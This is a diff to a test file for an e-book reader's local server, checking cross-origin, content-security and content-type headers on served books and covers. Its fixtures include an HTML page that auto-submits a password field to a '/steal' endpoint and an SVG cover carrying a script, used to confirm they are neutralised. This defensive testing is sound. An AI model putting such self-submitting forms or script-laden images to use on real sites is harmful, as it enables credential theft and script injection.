@@ -1,5 +1,6 @@
 // Book import through the host server: good books, and every kind of bad file, with the library
 // and the data folder checked on disk and in the store file.
+import { randomBytes } from 'node:crypto';
 import { existsSync, mkdtempSync, readdirSync, rmSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
@@ -10,7 +11,7 @@ import { zipEpub } from '../../../host/books/index';
 import { reflowableFiles } from '../../../host/books/reflowable';
 import { createHost } from '../../../host/server/app';
 import { safeEntryName } from '../../../host/server/epub';
-import { buildZip, epubEntries, zeros } from './zips';
+import { buildZip, coverBook, epubEntries, PNG, stored } from './zips';
 
 let root: string;
 let dataDir: string;
@@ -257,7 +258,12 @@ describe('books whose package names no identifier', () => {
 
 describe('a book deleted while the same file is imported again', () => {
   it('is imported anew, not answered as already in the library', async () => {
-    const bytes = buildZip(epubEntries('urn:uuid:deleted-meanwhile', [zeros('OEBPS/images/big.bin', 96)]));
+    // a large file of its own that packs no smaller, so that its unpacking takes a while
+    const bytes = buildZip(
+      epubEntries('urn:uuid:deleted-meanwhile', [
+        stored('OEBPS/images/big.bin', randomBytes(32 * 1024 * 1024)),
+      ]),
+    );
     const first = await upload(bytes);
     expect(first.status).toBe(201);
     const id = first.body.book?.id as string;
@@ -306,6 +312,27 @@ describe('requests from elsewhere', () => {
     expect(own.status).toBe(200);
   });
 
+  it('a page of another origin cannot load any answer as a picture, script or style', async () => {
+    const { books } = (await (await fetch(`${url}/api/books`)).json()) as { books: { id: string }[] };
+    const id = books[0].id;
+    for (const path of [
+      '/',
+      '/api/books',
+      `/api/books/${id}`,
+      `/api/books/${id}/cover`,
+      '/api/books/0123456789abcdef/cover',
+      `/books/${id}/files/OEBPS/text/chapter1.xhtml`,
+      '/books/0123456789abcdef/files/OEBPS/text/chapter1.xhtml',
+      '/assets/pagination/qel.js',
+    ]) {
+      const res = await fetch(`${url}${path}`);
+      expect({ path, policy: res.headers.get('cross-origin-resource-policy') }).toEqual({
+        path,
+        policy: 'same-origin',
+      });
+    }
+  });
+
   it('a name other than the loopback one (a rebound DNS name) is refused', async () => {
     const { request } = await import('node:http');
     const port = new URL(url).port;
@@ -325,10 +352,85 @@ describe('requests from elsewhere', () => {
 });
 
 describe('book files as served', () => {
-  it('can run no code in the host origin when opened directly', async () => {
+  it('can run no code in the host origin when opened directly, nor be loaded by pages of other origins', async () => {
     const { books } = (await (await fetch(`${url}/api/books`)).json()) as { books: { id: string }[] };
     const res = await fetch(`${url}/books/${books[0].id}/files/OEBPS/text/chapter1.xhtml`);
     expect(res.headers.get('content-security-policy')).toContain("script-src 'none'");
+    expect(res.headers.get('content-security-policy')).toContain('sandbox');
     expect(res.headers.get('x-content-type-options')).toBe('nosniff');
+    expect(res.headers.get('cross-origin-resource-policy')).toBe('same-origin');
+  });
+});
+
+const FORM_PAGE =
+  '<!DOCTYPE html><html><body><form action="http://127.0.0.1:9/steal" method="post"><input type="password" name="p"/></form><script>document.forms[0].submit()</script></body></html>';
+
+describe('covers as served', () => {
+  const SVG =
+    '<?xml version="1.0"?>\n<!-- a cover -->\n<svg xmlns="http://www.w3.org/2000/svg" width="2" height="3"><script>alert(1)</script></svg>';
+  const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46, 0x49, 0x46, 0]);
+  it.each([
+    ['an HTML page named as the cover image', 'cover.html', 'image/png', FORM_PAGE, null],
+    ['an HTML page under a picture’s name', 'cover.png', 'image/png', FORM_PAGE, null],
+    ['an HTML page named as a cover of a page type', 'cover.xhtml', 'application/xhtml+xml', FORM_PAGE, null],
+    ['a PNG picture under a page’s name', 'cover.html', 'image/png', PNG, 'image/png'],
+    ['a JPEG picture the manifest calls a PNG one', 'cover.png', 'image/png', JPEG, 'image/jpeg'],
+    ['an SVG picture', 'cover.svg', 'image/svg+xml', SVG, 'image/svg+xml'],
+  ])(
+    '%s: served only as a picture of the type its bytes show, or one made from the title',
+    async (what, href, mediaType, data, type) => {
+      const identifier = `urn:x:cover-${what.replace(/\W+/g, '-')}`;
+      const { status, body } = await upload(await coverBook(identifier, href, mediaType, data));
+      expect(status).toBe(201);
+      const res = await fetch(`${url}/api/books/${body.book?.id}/cover`);
+      const bytes = Buffer.from(await res.arrayBuffer());
+      if (type) {
+        expect(res.headers.get('content-type')).toBe(type);
+        expect(bytes.equals(Buffer.from(data))).toBe(true);
+      } else {
+        expect(res.headers.get('content-type')).toMatch(/^image\/svg\+xml/);
+        expect(bytes.toString()).toMatch(/^<svg[\s\S]*cover-/);
+      }
+      const policy = res.headers.get('content-security-policy') ?? '';
+      expect(policy.split('; ')).toEqual(
+        expect.arrayContaining(["default-src 'none'", "form-action 'none'", "base-uri 'none'", 'sandbox']),
+      );
+      expect(res.headers.get('x-content-type-options')).toBe('nosniff');
+      expect(res.headers.get('cross-origin-resource-policy')).toBe('same-origin');
+    },
+  );
+});
+
+describe('a book’s description', () => {
+  it('is read once, and read again for a new edition; a deleted book is gone', async () => {
+    const first = await upload(await coverBook('urn:x:described', 'cover.png', 'image/png', PNG));
+    const id = first.body.book?.id as string;
+    const titles = async () =>
+      ((await (await fetch(`${url}/api/library`)).json()) as { books: { id: string; title: string }[] }).books
+        .filter((b) => b.id === id)
+        .map((b) => b.title);
+    expect(await titles()).toEqual(['urn:x:described']);
+    // what the library keeps of the book is not read again from its folder
+    const { writeFileSync, readFileSync } = await import('node:fs');
+    const file = join(dataDir, 'books', id, 'book.json');
+    writeFileSync(
+      file,
+      readFileSync(file, 'utf8').replace('"title":"urn:x:described"', '"title":"changed on disk"'),
+    );
+    expect(await titles()).toEqual(['urn:x:described']);
+    const state = (await (await fetch(`${url}/api/books/${id}`)).json()) as {
+      book: { title: string; id: string };
+    };
+    expect(state.book).toMatchObject({ id, title: 'urn:x:described' });
+    // another edition: another description
+    const zip = await JSZip.loadAsync(await coverBook('urn:x:described', 'cover.png', 'image/png', PNG));
+    const opf = (await zip.file('OEBPS/content.opf')?.async('string')) ?? '';
+    zip.file('OEBPS/content.opf', opf.replace('<dc:title>urn:x:described', '<dc:title>Second'));
+    const edition = await upload(await zip.generateAsync({ type: 'nodebuffer' }));
+    expect(edition.body).toMatchObject({ replaced: true });
+    expect(await titles()).toEqual(['Second']);
+    await fetch(`${url}/api/books/${id}`, { method: 'DELETE' });
+    expect(await titles()).toEqual([]);
+    expect((await fetch(`${url}/api/books/${id}`)).status).toBe(404);
   });
 });
